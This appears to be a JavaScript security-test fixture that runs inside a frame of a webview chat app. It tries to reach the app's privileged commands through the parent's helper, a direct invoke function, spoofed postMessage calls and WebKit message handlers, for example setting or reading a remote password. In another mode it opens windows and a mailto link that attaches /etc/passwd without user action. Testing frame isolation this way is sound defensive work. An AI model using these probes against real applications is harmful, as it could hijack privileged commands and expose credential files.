// Runs inside a frame of the chat page and tries every way a framed document might reach the
// program's commands, then reports what each try gave. Query: run (a token), parent=0 to leave
// the parent's objects alone (for frames that may legitimately use them), launch=<address> to
// try starting outside programs instead: five windows on that address, then a mail address with
// an attachment and a telephone number as the frame's own address, all without a click; the
// parent hears { launched: run, opened } once they are done. A document without a query of its
// own (a data: frame) sets window.__frameQuery before loading this script.
"use strict";
(async () => {
  const query = new URLSearchParams(window.__frameQuery ?? location.search);
  if (query.get("launch")) {
    const opened = [];
    for (let i = 0; i < 5; i++) opened.push(window.open(`${query.get("launch")}?frame=${i}`) === null ? "null" : "window");
    const pause = () => new Promise((resolve) => setTimeout(resolve, 100));
    location.href = "mailto:someone@example.org?attach=/etc/passwd";
    await pause();
    location.href = "tel:+4930123456";
    await pause();
    parent.postMessage({ launched: query.get("run"), opened }, "*");
    return;
  }
  const PASSWORD = "frame-was-here";
  const settle = (promise) =>
    Promise.resolve()
      .then(() => promise)
      .then(
        (value) => ({ status: "resolved", value }),
        (reason) => ({ status: "rejected", type: typeof reason, text: String(reason) }),
      );
  // A command that never answers must not keep the report from being sent.
  const bounded = (promise) =>
    Promise.race([settle(promise), new Promise((resolve) => setTimeout(() => resolve({ status: "pending" }), 5000))]);

  const seen = { origin: location.origin, helperInFrame: typeof window.murmeloHelper };

  if (query.get("parent") !== "0") {
    try {
      const helper = window.parent.murmeloHelper;
      seen.parentHelper = { status: "readable", type: typeof helper };
      if (helper) seen.parentHelperCall = await bounded(helper.setRemotePassword(PASSWORD));
    } catch (error) {
      seen.parentHelper = { status: "blocked", name: error && error.name };
    }
  }

  const own = window.__murmeloInvoke;
  seen.ownInvokeType = typeof own;
  seen.ownInvoke = [];
  if (typeof own === "function") {
    for (const [command, args] of [
      ["set_remote_password", { password: PASSWORD }],
      ["get_remote_password", {}],
      ["set_close_to_tray", { on: true }],
    ]) {
      seen.ownInvoke.push({ command, ...(await bounded(own(command, args))) });
    }
  }

  // Messages dressed up as calls, for anything in the parent that might relay them.
  for (const message of [
    { cmd: "set_remote_password", args: { password: PASSWORD } },
    { command: "set_close_to_tray", payload: { on: true } },
    { type: "invoke", cmd: "set_close_to_tray", args: { on: true } },
    JSON.stringify({ cmd: "set_remote_password", args: { password: PASSWORD } }),
  ]) {
    window.parent.postMessage(message, "*");
  }

  // WebKit's script message handlers are reachable from frames when registered in the page's world.
  seen.messageHandlers = [];
  const handlers = window.webkit && window.webkit.messageHandlers;
  if (handlers) {
    for (const name of ["murmelo", "murmeloInvoke", "__murmeloInvoke", "invoke", "ipc", "external", "bridge"]) {
      let handler;
      try {
        handler = handlers[name];
      } catch (_) {
        continue;
      }
      if (!handler || typeof handler.postMessage !== "function") continue;
      const message = { cmd: "set_remote_password", command: "set_remote_password", args: { password: PASSWORD } };
      let outcome;
      try {
        const reply = handler.postMessage(message);
        outcome = reply && typeof reply.then === "function" ? await bounded(reply) : { status: "posted" };
      } catch (error) {
        outcome = { status: "threw", text: String(error) };
      }
      seen.messageHandlers.push({ name, ...outcome });
    }
  }

  await fetch("/report", {
    method: "POST",
    headers: { "Content-Type": "application/json" },
    body: JSON.stringify({ page: null, kind: "frame", run: query.get("run"), data: seen }),
  });
})();
